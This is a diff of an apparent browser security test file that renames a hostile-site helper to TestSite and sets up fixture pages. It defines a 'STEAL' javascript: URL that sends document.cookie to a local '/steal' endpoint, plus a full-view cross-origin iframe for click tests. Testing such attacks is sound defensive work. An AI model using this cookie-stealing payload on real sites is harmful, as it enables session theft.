@@ -7,13 +7,13 @@ import { HAND_OFF_INTERVAL_MS } from '../../src/core/web-screen.js';
 import { installRecorders, recorded } from './handlers.js';
 import { assert, assertEqual, run, test } from './harness.js';
 import { DEMO, RecordingLog, click, config, goTo, loadedView, openShell, pageLoaded, sleep, waitFor, type OpenShell } from './helpers.js';
-import { HostileSite, html, xWindowOf } from './hostile-site.js';
+import { TestSite, html, xWindowOf } from './test-site.js';
 
 installRecorders({ tel: 'x-scheme-handler/tel', velmaris: 'x-scheme-handler/velmaris', pdf: 'application/pdf' });
 
 const STEAL = "javascript:fetch('http://127.0.0.1:PORT/steal?c='+document.cookie)";
 
-const site: HostileSite = new HostileSite({
+const site: TestSite = new TestSite({
   '/': html('<p id="home">Accueil</p>'),
   // A cross-origin frame over the whole view: a button (top half) and a target=_blank link (bottom half).
   '/frame-host': html(`<iframe src="B/js-frame" style="position:fixed;inset:0;width:100%;height:100%;border:0"></iframe>`),
